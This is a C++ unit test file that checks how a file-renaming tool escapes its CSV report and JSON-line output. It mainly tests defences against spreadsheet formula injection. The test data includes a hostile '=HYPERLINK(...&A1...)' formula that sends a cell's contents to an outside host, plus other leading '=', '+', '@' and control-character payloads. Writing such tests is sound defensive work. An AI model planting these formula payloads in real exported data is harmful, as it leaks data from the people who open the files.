// The written forms of a run's account: the CSV report and the JSON lines, with hostile texts in every field.
#include "engine/file_outcome.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

using namespace deckwright;

namespace {

// Wraps fail() so each table row can state a problem as a step number and a text, with the kind
// defaulting to Damaged.
StepProblem Report(int step, std::string description, FailureKind kind = FailureKind::Damaged) {
    return StepProblem{step, fail(kind, std::move(description))};
}

} // namespace

// Every field keeps its bytes, except that a leading quote keeps a spreadsheet from reading it as a formula.
TEST(FileOutcomeCsv, QuotesOnlyWhatNeedsItAndNeverLeavesAFormula) {
    // Each row gives source, outcome kind, destination, text, where the text came from, and
    // problems in that order; the typed row also sets edited to true.
    std::vector<FileOutcome> outcomes = {
        {"/in/plain.pptx", OutcomeKind::Renamed, "/out/Plan.pptx", "Plan", "slide 1", {}},
        {"/in/a,b.pptx", OutcomeKind::AlreadyThere, "/out/Say \"hi\".pptx", "Say \"hi\"", "footer", {}},
        {"/in/two\nlines.pptx", OutcomeKind::NoText, "", "", "", {}},
        {"/in/broken.pptx",
         OutcomeKind::Failed,
         "",
         "",
         "",
         {Report(122, "Bad zip,\r\nreally"), Report(128, "The presentation is not open")}},
        {"/in/caf\xc3\xa9 \xff.ppt", OutcomeKind::Stopped, "", "", "", {}},
        {"/in/link.pptx",
         OutcomeKind::Renamed,
         "/out/HYPERLINK(http.pptx",
         "=HYPERLINK(\"http://host/?\"&A1,\"click\")",
         "slide 1",
         {}},
        {"-2+3.pptx", OutcomeKind::Renamed, "+1.pptx", "@SUM(A1)", "slide 1", {}},
        {"\tx.pptx", OutcomeKind::Failed, "", "\rCR", "", {Report(122, "=1+1")}},
        {"/in/a=b -c.pptx", OutcomeKind::Renamed, "/out/ -c.pptx", " =not first", "slide 1", {}},
        {"/in/typed.pptx", OutcomeKind::Planned, "/out/Mine.pptx", "Mine", "typed", {}, std::nullopt, true},
        {"/in/left out.pptx", OutcomeKind::Skipped, "", "Plan", "slide 1", {}},
    };
    // Traced rows show the rules. "a,b" is quoted for its comma, and inner quotes are doubled. The
    // error column takes only the first problem's text. The stray 0xFF byte becomes the three
    // bytes of U+FFFD. A leading =, +, -, @, tab or CR gains a single quote before any CSV
    // quoting, while " =not first" is left alone because a space comes first. Edited reads yes
    // only when set and is otherwise blank.
    EXPECT_EQ(OutcomesCsv(outcomes),
              "source,outcome,destination,text,error,from,edited\r\n"
              "/in/plain.pptx,renamed,/out/Plan.pptx,Plan,,slide 1,\r\n"
              "\"/in/a,b.pptx\",already-there,\"/out/Say \"\"hi\"\".pptx\",\"Say \"\"hi\"\"\",,footer,\r\n"
              "\"/in/two\nlines.pptx\",no-text,,,,,\r\n"
              "/in/broken.pptx,failed,,,\"Bad zip,\r\nreally\",,\r\n"
              "/in/caf\xc3\xa9 \xef\xbf\xbd.ppt,stopped,,,,,\r\n"
              "/in/link.pptx,renamed,/out/HYPERLINK(http.pptx,"
              "\"'=HYPERLINK(\"\"http://host/?\"\"&A1,\"\"click\"\")\",,slide 1,\r\n"
              "'-2+3.pptx,renamed,'+1.pptx,'@SUM(A1),,slide 1,\r\n"
              "'\tx.pptx,failed,,\"'\rCR\",'=1+1,,\r\n"
              "/in/a=b -c.pptx,renamed,/out/ -c.pptx, =not first,,slide 1,\r\n"
              "/in/typed.pptx,planned,/out/Mine.pptx,Mine,,typed,yes\r\n"
              "/in/left out.pptx,skipped,,Plan,,slide 1,\r\n");
    // With no outcomes, only the header remains, still ended by CRLF.
    EXPECT_EQ(OutcomesCsv({}), "source,outcome,destination,text,error,from,edited\r\n");
}

TEST(FileOutcomeJson, OneValidObjectPerLineWhateverThePathHolds) {
    // The source mixes a quote, a backslash, a tab, a control byte, two ill-formed bytes and a
    // valid é, so the escaping is exercised byte by byte.
    FileOutcome failed{"/in/\"odd\"\\name\t\x01\xff\xfe caf\xc3\xa9.pptx",
                       OutcomeKind::Failed,
                       "",
                       "",
                       "",
                       {Report(122, "Not a presentation file", FailureKind::NotAPresentation),
                        Report(272, "line\r\nbreak", FailureKind::NotOpen)}};
    FileOutcome renamed{
        "/in/q3.pptx", OutcomeKind::Renamed, "/out/Q3 \xe2\x80\x93 Plan.pptx", "Q3 \xe2\x80\x93 Plan", "slide 2", {}};
    FileOutcome noText{"/in/blank.odp", OutcomeKind::NoText, "", "", "", {}};

    std::string line = OutcomeJsonLine(failed);
    // A raw LF or CR would split one record across lines, so the description's line break must
    // appear escaped.
    EXPECT_EQ(line.find('\n'), std::string::npos);
    EXPECT_EQ(line.find('\r'), std::string::npos);
    auto j = nlohmann::json::parse(line); // throws, failing the test, on anything that is not valid JSON
    // Fields keep their documented order.
    EXPECT_LT(line.find("\"source\""), line.find("\"outcome\""));
    EXPECT_LT(line.find("\"outcome\""), line.find("\"text\""));
    EXPECT_LT(line.find("\"text\""), line.find("\"error\""));
    EXPECT_LT(line.find("\"error\""), line.find("\"reports\""));
    // Ill-formed bytes become U+FFFD; everything else survives the round trip.
    EXPECT_EQ(j["source"], "/in/\"odd\"\\name\t\x01\xef\xbf\xbd\xef\xbf\xbd caf\xc3\xa9.pptx");
    EXPECT_EQ(j["outcome"], "failed");
    // An empty destination is left out, but the empty text below stays as an empty string.
    EXPECT_FALSE(j.contains("destination"));
    EXPECT_EQ(j["text"], "");
    // As in the CSV, error holds the first report's description.
    EXPECT_EQ(j["error"], "Not a presentation file");
    ASSERT_EQ(j["reports"].size(), 2u);
    EXPECT_EQ(j["reports"][1]["step"], 272);
    EXPECT_EQ(j["reports"][1]["where"], location::kRenameFile);
    EXPECT_EQ(j["reports"][1]["description"], "line\r\nbreak");
    EXPECT_EQ(j["reports"][0]["kind"], "not-a-presentation");
    EXPECT_EQ(j["reports"][1]["kind"], "not-open");
    // The edge's form of the same problems: the rename's location, the step, the text.
    EXPECT_EQ(failed.reports()[1], (ErrorReport{"line\r\nbreak", location::kRenameFile, 272}));

    j = nlohmann::json::parse(OutcomeJsonLine(renamed));
    EXPECT_EQ(j["outcome"], "renamed");
    EXPECT_EQ(j["destination"], "/out/Q3 \xe2\x80\x93 Plan.pptx");
    EXPECT_EQ(j["text"], "Q3 \xe2\x80\x93 Plan");
    // With no problems the error key is absent, but reports is still present as an empty array.
    EXPECT_FALSE(j.contains("error"));
    EXPECT_EQ(j["from"], "slide 2");
    // Edited is written only when true, as the planned copy below shows.
    EXPECT_FALSE(j.contains("edited"));
    EXPECT_TRUE(j["reports"].is_array() && j["reports"].empty());

    FileOutcome typed = renamed;
    typed.kind = OutcomeKind::Planned;
    typed.edited = true;
    j = nlohmann::json::parse(OutcomeJsonLine(typed));
    EXPECT_EQ(j["outcome"], "planned");
    EXPECT_EQ(j["edited"], true);

    j = nlohmann::json::parse(OutcomeJsonLine(noText));
    EXPECT_EQ(j["outcome"], "no-text");
    // A file with no text has no source location, so from is omitted along with destination and
    // error.
    EXPECT_FALSE(j.contains("from"));
    EXPECT_FALSE(j.contains("destination"));
    EXPECT_FALSE(j.contains("error"));
}
